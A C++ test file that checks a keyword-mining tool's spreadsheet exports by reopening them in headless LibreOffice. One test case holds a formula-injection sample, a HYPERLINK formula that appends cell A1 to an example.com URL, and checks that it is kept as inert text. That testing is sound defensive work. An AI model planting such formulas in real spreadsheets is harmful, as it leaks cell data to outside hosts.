// The spreadsheet export opened by LibreOffice: "导出选中Excel" writes the file through the binding
// table, LibreOffice converts it to CSV headlessly, and every cell must come back as the list
// shows it, Chinese included. Skipped, saying so, where LibreOffice is not installed
// (scripts/install-deps installs it: libreoffice-calc-nogui).
//
// LibreOffice reads a cell that spells a number as that number: it does not honour the
// document's x:str, which keeps every cell text in Excel. Such cells ("12.0", "1000") are
// compared as numbers; every other cell exactly.
//
// The .xlsx workbook is converted with every text cell quoted and every cell as shown, so that the
// CSV tells numbers (bare) from texts (quoted) and shows the decimals the list showed.
#include "lists/spreadsheet_format.h"
#include "support/list_commands_fixture.h"
#include "support/xlsx_reading.h"

#include <cstdlib>
#include <filesystem>
#include <sstream>

#include <sys/wait.h>
#include <unistd.h>

namespace dalmiro::test {
namespace {

namespace fs = std::filesystem;
namespace mc = mw::mining_columns;

// The first of the names found on PATH, or nothing.
std::string FindProgram(std::initializer_list<const char*> names) {
    const char* path = std::getenv("PATH");
    std::stringstream folders(path != nullptr ? path : "");
    std::string folder;
    while (std::getline(folders, folder, ':')) {
        for (const char* name : names) {
            const fs::path candidate = fs::path(folder) / name;
            if (access(candidate.c_str(), X_OK) == 0)
                return candidate.string();
        }
    }
    return {};
}

// Runs the program with these arguments and waits for it; its exit status, -1 when it did not run.
int RunProgram(const std::vector<std::string>& arguments) {
    std::vector<char*> argv;
    for (const std::string& argument : arguments)
        argv.push_back(const_cast<char*>(argument.c_str()));
    argv.push_back(nullptr);
    const pid_t child = fork();
    if (child == 0) {
        execv(argv[0], argv.data());
        _exit(127);
    }
    int status = 0;
    if (child < 0 || waitpid(child, &status, 0) != child)
        return -1;
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// Comma-separated lines with fields in double quotes where needed ("" inside stands for ").
Table ParseCsv(const std::string& text) {
    Table rows;
    std::vector<std::string> row;
    std::string field;
    bool quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            row.push_back(field);
            field.clear();
        } else if (c == '\n' || c == '\r') {
            if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n')
                ++i;
            row.push_back(field);
            rows.push_back(row);
            row.clear();
            field.clear();
        } else {
            field += c;
        }
    }
    if (!field.empty() || !row.empty()) {
        row.push_back(field);
        rows.push_back(row);
    }
    return rows;
}

// Whether the text is a plain decimal number, as LibreOffice reads one.
bool SpellsANumber(const std::string& text) {
    if (text.empty())
        return false;
    char* end = nullptr;
    std::strtod(text.c_str(), &end);
    return end == text.c_str() + text.size() && text.find_first_of("eEinfINF") == text.npos;
}

// CSV filter options: text cells quoted (numbers bare), every cell as shown.
constexpr const char* kQuotedTextsAsShown = "44,34,76,1,,0,true,true,true";

// The lines of a CSV file, without their line ends.
Strings CsvLines(const std::string& csv) {
    Strings lines;
    std::stringstream in(csv);
    for (std::string line; std::getline(in, line);) {
        if (!line.empty() && line.back() == '\r')
            line.pop_back();
        lines.push_back(line);
    }
    return lines;
}

// The list commands with LibreOffice at hand; skipped, saying so, where it is not installed.
class LibreOfficeTest : public ListCommandsTest {
  protected:
    void SetUp() override {
        soffice_ = FindProgram({"soffice", "libreoffice"});
        if (soffice_.empty())
            GTEST_SKIP() << "LibreOffice is not installed (no soffice on PATH); "
                            "scripts/install-deps installs libreoffice-calc-nogui";
    }
    // The mining list holding these rows, its last column titled "竞争数".
    void FillMiningList(const Table& rows) {
        Fill(mw::kMiningList, rows);
        h.ui.SetListColumnTitle(mw::kMiningList, mc::kTrafficValue, Gbk("竞争数"));
    }
    // The exported file "导出.<ext>" converted by LibreOffice with these CSV filter options.
    std::string ConvertToCsv(const std::string& exported, const std::string& options) {
        const std::string csvFolder = folder.Path("csv");
        EXPECT_EQ(
            RunProgram({soffice_, "-env:UserInstallation=file://" + folder.Path("profile"),
                        "--headless", "--convert-to", "csv:Text - txt - csv (StarCalc):" + options,
                        "--outdir", csvFolder, exported}),
            0);
        return FileBytes(csvFolder + "/导出.csv");
    }

  private:
    std::string soffice_;
};

TEST_F(LibreOfficeTest, LibreOfficeOpensTheExportWithEveryCellAsTheListShowsIt) {
    const Table rows = {
        {"1", "连衣裙 夏季 新款", "1000", "6540", "2.5%", "4.0%", "0.35元", "12.0", "3.5", "竞争"},
        {"2", "A&B <b>粗体</b> > 1", "0", "12", "", "", "1.2元", "-", "-", "0"},
        {"3", "\"引号\" 'x' | 竖线", "17", "", "10.00%", "", "", "0.5", "", "高"},
        {"4", "全角ＡＢＣ１２３、。", "99999", "3", "", "", "", "", "", ""},
        {"5", "繁體字 € 龘", "", "", "", "", "", "", "", "低"},
    };
    FillMiningList(rows);
    h.ui.SelectListRows(mw::kMiningList, {0, 1, 2, 3, 4});
    const std::string exported = folder.Path("导出.xls");
    h.ui.ScriptFileAnswer(exported);
    h.ui.SelectMenu(mw::kExportMinedExcelMenu);
    ASSERT_TRUE(fs::exists(exported));

    const Table cells = ParseCsv(ConvertToCsv(exported, "44,34,76,1"));

    Table expected = {{"序号", "关键词", "展现数", "宝贝数量", "点击率", "转化率", "出价",
                       "倍数| 直通车", "倍数| 淘宝", "竞争数"}};
    expected.insert(expected.end(), rows.begin(), rows.end());
    ASSERT_EQ(cells.size(), expected.size());
    for (std::size_t r = 0; r < expected.size(); ++r) {
        ASSERT_EQ(cells[r].size(), expected[r].size()) << "row " << r;
        for (std::size_t c = 0; c < expected[r].size(); ++c) {
            const std::string& want = expected[r][c];
            const std::string& got = cells[r][c];
            if (SpellsANumber(want) && SpellsANumber(got))
                EXPECT_DOUBLE_EQ(std::strtod(got.c_str(), nullptr),
                                 std::strtod(want.c_str(), nullptr))
                    << "row " << r << ", column " << c;
            else
                EXPECT_EQ(got, want) << "row " << r << ", column " << c;
        }
    }
}

TEST_F(LibreOfficeTest, LibreOfficeOpensTheWorkbookWithNumbersAsNumbersAndTextsExactly) {
    const Table rows = {
        {"1", "连衣裙 夏季 新款", "1000", "6540", "2.5%", "4.0%", "0.35元", "12.0", "3.5", "竞争"},
        {"2", "A&B <b>粗体</b> > 1", "0", "007", "", "", "-0.35", "-", "1e3", "3 | 7"},
        {"3", "\"引号\" 'x' | 竖线", "17", "", "10.00%", "", "", "0.50", "—", "高"},
        {"4", "繁體字 € 龘", "12345678901234567890", "", "", "", "", "", "", ""},
    };
    FillMiningList(rows);
    h.ui.SetCellColour(mw::kMiningList, 0, mc::kImpressions, colours::kWhite, colours::kGreen);
    h.ui.SelectListRows(mw::kMiningList, {0, 1, 2, 3});
    const std::string exported = folder.Path("导出.xlsx");
    h.ui.ScriptFileChoice(FileChoice{exported, kXlsxFilterIndex});
    h.ui.SelectMenu(mw::kExportMinedExcelMenu);
    ASSERT_TRUE(fs::exists(exported));

    const Strings lines = CsvLines(ConvertToCsv(exported, kQuotedTextsAsShown));
    EXPECT_EQ(lines, (Strings{
                         R"("序号","关键词","展现数","宝贝数量","点击率","转化率","出价",)"
                         R"("倍数| 直通车","倍数| 淘宝","竞争数")",
                         R"(1,"连衣裙 夏季 新款",1000,6540,"2.5%","4.0%","0.35元",12.0,3.5,"竞争")",
                         R"(2,"A&B <b>粗体</b> > 1",0,"007",,,-0.35,"-",1000,"3 | 7")",
                         R"(3,"""引号"" 'x' | 竖线",17,,"10.00%",,,0.50,"—","高")",
                         R"(4,"繁體字 € 龘","12345678901234567890",,,,,,,)",
                     }));

    // The green cell's fill is in the styles of the workbook LibreOffice read.
    auto book = ReadWorkbook(exported);
    ASSERT_TRUE(book.has_value());
    EXPECT_EQ(book->styles.at(static_cast<std::size_t>(book->cells["C2"].style)).fill, "FF008000");
}

// Cells a spreadsheet would take for formulas, beside numbers, exported in both formats: each one
// the keyword of its own row, read back by LibreOffice with texts quoted and numbers bare.
TEST_F(LibreOfficeTest, FormulaLikeCellsOpenAsTheirTextAndNumbersAsNumbersInBothFormats) {
    const struct {
        const char* cell;
        const char* xls;  // the CSV field LibreOffice gives for the .xls document
        const char* xlsx; // and for the workbook
    } cases[] = {
        {"=1+1", R"("=1+1")", R"("=1+1")"},
        {R"x(=HYPERLINK("http://example.com/?"&A1,"点击"))x",
         R"x("=HYPERLINK(""http://example.com/?""&A1,""点击"")")x",
         R"x("=HYPERLINK(""http://example.com/?""&A1,""点击"")")x"},
        {"=1+1 元", R"("=1+1 元")", R"("=1+1 元")"},
        {"+1+1", R"("+1+1")", R"("+1+1")"},
        {"-1+1", R"("-1+1")", R"("-1+1")"},
        {"@SUM(1)", R"x("@SUM(1)")x", R"x("@SUM(1)")x"},
        // The HTML reader drops the blanks before every cell's text.
        {" =1+1", R"("=1+1")", R"(" =1+1")"},
        {"-", R"("-")", R"("-")"},
        {"-0.35", "-0.35", "-0.35"},
        {"1000", "1000", "1000"},
        {"+5", "5", R"("+5")"},
        {"连衣裙", R"("连衣裙")", R"("连衣裙")"},
    };
    Table rows;
    std::vector<int> all;
    for (std::size_t n = 0; n < std::size(cases); ++n) {
        rows.push_back({std::to_string(n + 1), cases[n].cell});
        all.push_back(static_cast<int>(n));
    }
    FillMiningList(rows);
    for (const SpreadsheetFormat format : {SpreadsheetFormat::Xls, SpreadsheetFormat::Xlsx}) {
        const bool xls = format == SpreadsheetFormat::Xls;
        SCOPED_TRACE(xls ? "xls" : "xlsx");
        h.ui.SelectListRows(mw::kMiningList, all);
        const std::string exported = folder.Path(xls ? "导出.xls" : "导出.xlsx");
        h.ui.ScriptFileChoice(FileChoice{exported, xls ? kXlsFilterIndex : kXlsxFilterIndex});
        h.ui.SelectMenu(mw::kExportMinedExcelMenu);
        ASSERT_TRUE(fs::exists(exported));

        const Strings lines = CsvLines(ConvertToCsv(exported, kQuotedTextsAsShown));
        ASSERT_EQ(lines.size(), std::size(cases) + 1);
        for (std::size_t n = 0; n < std::size(cases); ++n)
            EXPECT_EQ(lines[n + 1], std::to_string(n + 1) + "," +
                                        (xls ? cases[n].xls : cases[n].xlsx) + ",,,,,,,,")
                << cases[n].cell;
    }
}

} // namespace
} // namespace dalmiro::test
